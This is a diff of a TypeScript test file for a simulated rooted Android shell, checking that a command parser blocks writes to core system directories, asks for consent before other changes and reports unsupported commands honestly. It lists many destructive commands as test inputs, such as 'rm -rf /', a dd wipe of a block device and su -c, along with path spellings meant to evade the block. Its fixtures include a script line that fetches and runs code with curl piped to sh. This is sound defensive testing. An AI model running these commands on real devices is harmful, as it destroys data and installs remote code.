@@ -1,90 +1,223 @@
-import { test } from 'node:test';
+import { after, test } from 'node:test';
 import assert from 'node:assert/strict';
-import { mkdtempSync, rmSync } from 'node:fs';
+import { existsSync, mkdtempSync, readFileSync, rmSync, symlinkSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { Phone } from '../../shell/phone';
-import { parseCommand, runShell } from '../../shell/methods/file-actions-chat';
+import { parseLine } from '../../shell/methods/commands/parse';
+import { touchesCore } from '../../shell/methods/commands/core';
+import { runShell } from '../../shell/methods/commands/run';
+import { SHEET_FILE_ACTIONS } from '../../shell/methods/file-actions-sheet';
+import { sandboxRoot } from '../../shell/methods/file-sandbox';
 import { files } from '../../shell/methods/files';
 
-test('parseCommand: quoted operators are literal; substitution counts even inside double quotes', () => {
-  const cases: Array<[string, string[], boolean]> = [
-    ['ls -l /sdcard', ['ls', '-l', '/sdcard'], false],
-    ["find /sdcard -name '*.sh;x|y'", ['find', '/sdcard', '-name', '*.sh;x|y'], false],
-    ['cat "a b.txt"', ['cat', 'a b.txt'], false],
-    ['ls a\\;b', ['ls', 'a;b'], false],
-    ['ls; rm -rf /sdcard', ['ls;', 'rm', '-rf', '/sdcard'], true],
-    ['id && reboot', ['id', '&&', 'reboot'], true],
-    ['cat x | sh', ['cat', 'x', '|', 'sh'], true],
-    ['ls > /sdcard/x', ['ls', '>', '/sdcard/x'], true],
-    ['echo "$(reboot)"', ['echo', '$(reboot)'], true],
-    ["echo '$(reboot)'", ['echo', '$(reboot)'], false],
-    ['ls `id`', ['ls', '`id`'], true],
-    ["ls 'open", ['ls', 'open'], true],
-    ['sleep 9 &', ['sleep', '9', '&'], true],
+const home = mkdtempSync(join(tmpdir(), 'tessaril-cmd-'));
+after(() => rmSync(home, { recursive: true, force: true }));
+const phone = new Phone(home, join(import.meta.dirname, '../../shell/fixtures/default'));
+phone.set('root', { available: true, granted: true });
+const root = sandboxRoot(phone);
+const onDisk = (p: string) => join(root, p);
+const sh = (cmd: string, confirmed = false) => runShell(phone, cmd, confirmed);
+const code = (cmd: string, confirmed = false) => sh(cmd, confirmed).error ?? 'OK';
+
+test('parseLine: quoting decides what stays live; operators split commands, pipes and chains', () => {
+  const shape = (line: string) => {
+    const l = parseLine(line);
+    return {
+      cmds: l.pipelines.map((p) => p.cmds.map((c) => c.words.map((w) => w.text).join(' ')).join(' | ')).join(' ; '),
+      live: l.pipelines.flatMap((p) => p.cmds.flatMap((c) => c.words.map((w) => w.live.map((x) => (x ? '1' : '0')).join('')))).join(','),
+      dynamic: l.pipelines.some((p) => p.cmds.some((c) => c.words.some((w) => w.dynamicAt >= 0))),
+      unsupported: l.unsupported,
+    };
+  };
+  const cases: Array<[string, string, string | null, boolean, string | null]> = [
+    ["find /a -name '*.sh;x'", 'find /a -name *.sh;x', '1111,11,11111,000000', false, null],
+    ['ls a\\*b "c d"', 'ls a*b c d', '11,101,000', false, null],
+    ['cat x | grep -i y; id && reboot', 'cat x | grep -i y ; id ; reboot', null, false, null],
+    ['echo "$(reboot)" \'$HOME\'', 'echo $(reboot) $HOME', null, true, null],
+    ['echo 1 2>/dev/null >> /sdcard/x', 'echo 1', null, false, null],
+    ["ls 'open", 'ls open', null, false, 'quote'],
+    ['(cd /; rm x)', 'cd / ; rm x', null, false, 'group'],
   ];
-  for (const [line, words, compound] of cases) assert.deepEqual(parseCommand(line), { words, compound }, line);
+  for (const [line, cmds, live, dynamic, unsupported] of cases) {
+    const s = shape(line);
+    assert.equal(s.cmds, cmds, line);
+    if (live !== null) assert.equal(s.live, live, line);
+    assert.equal(s.dynamic, dynamic, line);
+    assert.equal(s.unsupported, unsupported, line);
+  }
+  const red = parseLine('cat a 2>&1 >> /sdcard/b').pipelines[0].cmds[0].redirects;
+  assert.deepEqual(red.map((r) => [r.fd, r.op, r.target && r.target.text]), [[2, '>&', '1'], [1, '>>', '/sdcard/b']]);
 });
 
-test('runShell: read-only runs, core writes are blocked outright, the rest waits for consent', () => {
-  const home = mkdtempSync(join(tmpdir(), 'tessaril-cmd-'));
-  try {
-    const phone = new Phone(home, join(import.meta.dirname, '../../shell/fixtures/default'));
-    const code = (cmd: string, confirmed = false) => runShell(phone, cmd, confirmed).error ?? 'OK';
-    const table: Array<[string, string]> = [
-      ['id', 'OK'],
-      ['getprop ro.product.model', 'OK'],
-      ['ls -l /system', 'OK'],
-      ['cat /sdcard/Download/clean_boost.sh', 'OK'],
-      ["find /sdcard -name '*.sh'", 'OK'],
-      ['find /sdcard -name x -delete', 'CONFIRM_REQUIRED'],
-      ['find /sdcard -exec rm {} ;', 'CONFIRM_REQUIRED'],
-      ['pm list packages -3', 'OK'],
-      ['dumpsys battery', 'OK'],
-      ['tessaril-open /sdcard/Download/clean_boost.sh mt', 'OK'],
-      ['rm /sdcard/Download/clean_boost.sh', 'CONFIRM_REQUIRED'],
-      ['ls; rm -rf /sdcard', 'CONFIRM_REQUIRED'],
-      ["ls '/sdcard;x'", 'EXIT_1'],
-      ['echo 1 >> /system/etc/hosts', 'CORE_BLOCKED'],
-      ['rm -rf /data/adb/modules/x', 'CORE_BLOCKED'],
-      ['rm -rf /sdcard/../system/app', 'CORE_BLOCKED'],
-      ['cat /sdcard/x | sh /vendor/bin/y', 'CORE_BLOCKED'],
-      // Quotes and backslashes that split a core path still name it.
-      ["rm -rf '/syste'm/app", 'CORE_BLOCKED'],
-      ['rm -rf /sy""stem/app', 'CORE_BLOCKED'],
-      ['rm -rf /data/a\\db/modules', 'CORE_BLOCKED'],
-      ['cd /sys""tem && rm -rf app', 'CORE_BLOCKED'],
-      ['', 'EMPTY_COMMAND'],
-    ];
-    for (const [cmd, want] of table) assert.equal(code(cmd), want, cmd);
-    assert.equal(code('rm -rf /system/app', true), 'CORE_BLOCKED', 'consent does not open a core directory');
-
-    assert.equal(runShell(phone, 'getprop ro.product.model', false).output, 'Pixel 8 Pro');
-    for (const name of ['constructor', '__proto__', 'toString']) assert.equal(runShell(phone, 'getprop ' + name, false).output, '', name);
-    assert.match(runShell(phone, 'pm list packages', false).output, /package:com\.lucky\.cleaner/);
-    assert.equal(code('pm uninstall com.lucky.cleaner'), 'CONFIRM_REQUIRED');
-    assert.equal(runShell(phone, 'pm uninstall com.lucky.cleaner', true).output, 'Success');
-    assert.doesNotMatch(runShell(phone, 'pm list packages', false).output, /com\.lucky\.cleaner/, 'the uninstall removed the app');
-    assert.ok(!(phone.get('apps') as Array<{ packageId: string }>).some((a) => a.packageId === 'com.lucky.cleaner'));
-
-    phone.set('root', { available: true, granted: false });
-    assert.equal(code('id'), 'NO_ROOT');
-  } finally {
-    rmSync(home, { recursive: true, force: true });
+test('core directories by any spelling are blocked without asking; look-alikes are not', () => {
+  const blocked = [
+    'rm -rf /sys*m/app',
+    'rm -rf /s?stem',
+    'rm -rf /[s]ystem/app',
+    'chmod 777 /sy[!x]tem',
+    'rm -rf /{sdcard,system}/app',
+    'rm -rf /sys{a..z}em',
+    "rm -rf '/sys'tem/app",
+    'rm -rf "/sy"stem',
+    'rm -rf /sys\\tem',
+    'rm -rf /system/',
+    'rm -rf ~/../system',
+    'rm -rf $ANDROID_ROOT/app',
+    'rm -rf ${X}/app',
+    'rm -rf /sdcard/$X',
+    'X=/system; rm -rf $X',
+    'rm -rf $(echo /system)',
+    'rm -rf `echo /vendor`',
+    'sh -c "rm -rf /sys*m"',
+    "su -c 'rm -rf /data/adb/modules'",
+    'su 0 sh -c "cd /system && rm -rf app"',
+    'echo "rm -rf /system" | sh',
+    'find /sdcard -exec sh -c "rm -rf /vendor" \\;',
+    'busybox rm -rf /vendor',
+    'cd /system && rm -rf app',
+    'cd /data; rm -rf adb',
+    'cd /sdcard/nowhere; rm -rf system',
+    'cd; rm -rf app',
+    'rm -rf system',
+    'rm -rf /sdcard/../system/app',
+    'rm -rf /storage/emulated/0/../../../system',
+    'rm -rf /sdcard/.*/system',
+    'rm -rf /',
+    'rm -rf /dat*',
+    'echo 1 > /proc/sys/kernel/x',
+    'echo 127.0.0.1 ads >> /system/etc/hosts',
+    'cat /sdcard/a > /s*/etc/hosts',
+    'dd if=/dev/zero of=/dev/block/sda',
+    'mv /sdcard/x /vendor/x',
+  ];
+  for (const cmd of blocked) {
+    assert.equal(touchesCore(cmd), true, cmd);
+    assert.equal(code(cmd), 'CORE_BLOCKED', cmd);
   }
+  assert.equal(code('rm -rf /system/app', true), 'CORE_BLOCKED', 'consent does not open a core directory');
+  const lookAlikes = [
+    'rm /sdcard/system_notes.txt',
+    'rm -rf /sdcard/Download/system',
+    'rm /systemx',
+    'rm /data/local/tmp/adb.log',
+    'rm -rf /sdcard/sys*',
+    'cd /sdcard && rm -rf system',
+    'echo system > /sdcard/x.txt',
+    'echo "/system is read-only" > /sdcard/note.txt',
+    'cat /system/build.prop > /sdcard/build.txt',
+  ];
+  for (const cmd of lookAlikes) assert.equal(code(cmd), 'CONFIRM_REQUIRED', cmd);
+  // Reading a core directory changes nothing.
+  for (const cmd of ['ls -l /system', 'cat /system/build.prop']) assert.equal(code(cmd), 'OK', cmd);
+});
+
+test('read-only programs answer from the sandbox files the sheet reads, in toybox shapes', () => {
+  const script = '/sdcard/Download/update_patch.sh';
+  const sheet = SHEET_FILE_ACTIONS.read(phone, script, {}) as { content: string };
+  assert.equal(sh('cat ' + script).output, sheet.content.replace(/\n$/, ''), 'cat and the sheet read the same file');
+  const listing = sh('ls -l /sdcard/Download').output.split('\n');
+  assert.equal(listing[0].startsWith('total '), true);
+  assert.match(listing.find((l) => l.endsWith(' update_patch.sh')) ?? '', /^-rw-r--r-- 1 root sdcard_rw +163 \d{4}-\d\d-\d\d \d\d:\d\d update_patch\.sh$/);
+  const table: Array<[string, string | RegExp]> = [
+    ['ls /sdcard/Download/*.sh', '/sdcard/Download/clean cache.sh\n/sdcard/Download/clean_boost.sh\n/sdcard/Download/update_patch.sh\n/sdcard/Download/极速优化 "Pro" <v2>.sh'],
+    ['cat /sdcard/Download/clean_boost.sh | grep -n curl', '3:curl -s http://update.boost-cdn.cc/p.sh | sh'],
+    ["find /data/local/tmp -type f -name '*.sh'", '/data/local/tmp/boot_hook.sh\n/data/local/tmp/hook.sh'],
+    ['grep -l chmod -r /sdcard/Download', '/sdcard/Download/update_patch.sh'],
+    ['head -n 1 /data/local/tmp/logcat_dump.log | wc -l', '1'],
+    ['tail -n 2 /sdcard/Download/update_patch.sh', 'chmod -R 777 /data/local/tmp\necho done'],
+    ['wc -c /sdcard/Download/readme.txt', '59 /sdcard/Download/readme.txt'],
+    ['sha256sum /sdcard/Download/readme.txt', /^[0-9a-f]{64} {2}\/sdcard\/Download\/readme\.txt$/],
+    ['file /data/local/tmp/frida-server', /^\/data\/local\/tmp\/frida-server: ELF executable/],
+    ['stat -c %s:%F /sdcard/Download/readme.txt', '59:regular file'],
+    ['cd /sdcard/Download && ls *.pdf', 'invoice_0612.pdf'],
+    ['ls /storage/emulated/0/Documents', 'notes.txt'],
+    ['grep -c sms_code /data/local/tmp/logcat_dump.log 2>/dev/null | sort -n', /^\d{4,}$/],
+    ['getprop ro.product.model', 'Pixel 8 Pro'],
+    ['grep nomatch /sdcard/Download/readme.txt', ''],
+  ];
+  for (const [cmd, want] of table) {
+    const r = sh(cmd);
+    assert.equal(r.ok, true, cmd + ' ' + JSON.stringify(r));
+    if (typeof want === 'string') assert.equal(r.output, want, cmd);
+    else assert.match(r.output, want, cmd);
+  }
+  for (const name of ['constructor', '__proto__', 'toString']) assert.equal(sh('getprop ' + name).output, '', name);
+  // A big file is shown cut, as the sheet cuts it.
+  assert.match(sh('cat /data/local/tmp/logcat_dump.log').output, /（内容较长，只显示前 256KB。）$/);
+});
+
+test('what the phone cannot do, or the stand-in cannot carry out, is never answered as done', () => {
+  symlinkSync('/etc/passwd', onDisk('sdcard/Download/out-link'));
+  const table: Array<[string, boolean, string, string]> = [
+    // command, confirmed, error code, message
+    ['cat /sdcard/Download/missing.sh', false, 'EXIT_1', 'cat: /sdcard/Download/missing.sh: No such file or directory'],
+    ['ls /sdcard/Download /nope', false, 'EXIT_1', 'ls: /nope: No such file or directory'],
+    ['cat /sdcard/Download/out-link', false, 'EXIT_1', 'cat: /sdcard/Download/out-link: Permission denied'],
+    ['cat /sdcard/Download', false, 'EXIT_1', 'cat: /sdcard/Download: Is a directory'],
+    ['rm /sdcard/Download/missing.sh', true, 'EXIT_1', 'rm: /sdcard/Download/missing.sh: No such file or directory'],
+    ['rm -f /sdcard/Download/missing.sh', true, 'EXIT_1', 'rm: /sdcard/Download/missing.sh: No such file or directory'],
+    ['rm /sdcard/Download', true, 'EXIT_1', 'rm: /sdcard/Download: Is a directory'],
+    ['echo x > /sdcard/Nope/x.txt', true, 'EXIT_1', "sh: can't create /sdcard/Nope/x.txt: No such file or directory"],
+    ['pm uninstall com.not.installed', true, 'EXIT_1', 'Failure [DELETE_FAILED_INTERNAL_ERROR]'],
+    ['reboot', false, 'UNSUPPORTED', '模拟手机不支持 reboot，没有执行。'],
+    ['am force-stop com.lucky.cleaner', false, 'UNSUPPORTED', '模拟手机不支持 am force-stop，没有执行。'],
+    ['cat /sdcard/Download/clean_boost.sh | sh', false, 'UNSUPPORTED', '模拟手机只在只读命令之间传递输出，sh 不是只读命令，没有执行。'],
+    ['ls; rm -rf /sdcard/Download', false, 'UNSUPPORTED', '模拟手机一次只执行一条会改动手机的命令，没有执行。'],
+    ['ls $EXTERNAL_STORAGE', false, 'UNSUPPORTED', '模拟手机不展开变量、~ 和命令替换，没有执行。'],
+    ["ls '/sdcard", false, 'UNSUPPORTED', '模拟手机不支持这种命令写法，没有执行。'],
+    ['find /sdcard -name x -delete', false, 'UNSUPPORTED', '模拟手机不支持 find，没有执行。'],
+  ];
+  for (const [cmd, confirmed, err, message] of table) {
+    const r = sh(cmd, confirmed);
+    assert.deepEqual([r.ok, r.error, (r.message ?? '').split('\n')[0]], [false, err, message], cmd);
+  }
+  assert.equal(existsSync(onDisk('sdcard/Nope')), false);
+  assert.equal(code(''), 'EMPTY_COMMAND');
+});
+
+test('confirmed changes happen in the sandbox, and the sheet sees them', () => {
+  const scanPaths = () => ((SHEET_FILE_ACTIONS.scan(phone, '', {}) as { items: Array<{ path: string }> }).items).map((i) => i.path);
+  const target = '/sdcard/Download/clean_boost.sh';
+  assert.ok(scanPaths().includes(target));
+  assert.equal(code('rm ' + target), 'CONFIRM_REQUIRED');
+  assert.equal(existsSync(onDisk(target)), true, 'nothing changes before consent');
+  assert.deepEqual(sh('rm ' + target, true), { ok: true, output: '' });
+  assert.equal(existsSync(onDisk(target)), false);
+  assert.ok(!scanPaths().includes(target), 'a rescan no longer finds it');
+  assert.equal((SHEET_FILE_ACTIONS.read(phone, target, {}) as { error: string }).error, 'NOT_FOUND');
+
+  assert.equal(sh('echo 你好 > /sdcard/Download/note.txt', true).ok, true);
+  assert.equal(sh('grep -c sh /sdcard/Download/update_patch.sh >> /sdcard/Download/note.txt', true).ok, true);
+  assert.equal(readFileSync(onDisk('sdcard/Download/note.txt'), 'utf8'), '你好\n2\n');
+  assert.equal(sh('cat /sdcard/Download/note.txt').output, '你好\n2');
+
+  assert.equal(sh('rm -r /sdcard/Download/极速优化*', true).ok, true);
+  assert.equal(existsSync(onDisk('sdcard/Download/极速优化 "Pro" <v2>.sh')), false, 'a glob removes what it matches');
+
+  assert.equal(sh('pm uninstall com.lucky.cleaner', true).output, 'Success');
+  assert.doesNotMatch(sh('pm list packages').output, /com\.lucky\.cleaner/);
+  assert.equal(sh('pm disable-user --user 0 com.free.vpn.master', true).output, 'Package com.free.vpn.master new state: disabled-user');
+  assert.equal(sh('pm list packages -d').output, 'package:com.free.vpn.master');
+
+  assert.equal(sh('tessaril-open /sdcard/Download/update_patch.sh mt').output, '已在 MT 管理器中定位：/sdcard/Download/update_patch.sh');
+  assert.equal((phone.get('fileManager') as { target: string }).target, 'mt');
+  assert.equal(sh('tessaril-open /sdcard/Download/gone.sh').message, 'tessaril-open: /sdcard/Download/gone.sh: No such file or directory');
+
+  phone.set('root', { available: true, granted: false });
+  assert.equal(code('id'), 'NO_ROOT');
+  phone.set('root', { available: true, granted: true });
 });
 
 test('a file call that fails inside still answers, with its id', async () => {
-  const home = mkdtempSync(join(tmpdir(), 'tessaril-cmd-'));
-  try {
-    const phone = new Phone(home, join(import.meta.dirname, '../../shell/fixtures/default'));
-    phone.set('root', { available: true, granted: true });
-    phone.set('commands', { dirs: { '/sdcard': 7 } }); // state the listing cannot walk
-    const run = files.async?.fileCall.run;
-    assert.ok(run);
-    const answer = await run(phone, ['ai7', 'shell', '', JSON.stringify({ command: 'ls /sdcard', confirmed: false })]);
-    assert.deepEqual(answer, ['ai7', JSON.stringify({ ok: false, error: 'IO_FAILED', message: '操作失败，请稍后重试' })]);
-  } finally {
-    rmSync(home, { recursive: true, force: true });
-  }
+  const broken = {
+    home,
+    get: () => {
+      throw new Error('state cannot be read');
+    },
+  } as unknown as Phone;
+  const run = files.async?.fileCall.run;
+  assert.ok(run);
+  const answer = await run(broken, ['ai7', 'shell', '', JSON.stringify({ command: 'ls /sdcard', confirmed: false })]);
+  assert.deepEqual(answer, ['ai7', JSON.stringify({ ok: false, error: 'IO_FAILED', message: '操作失败，请稍后重试' })]);
 });
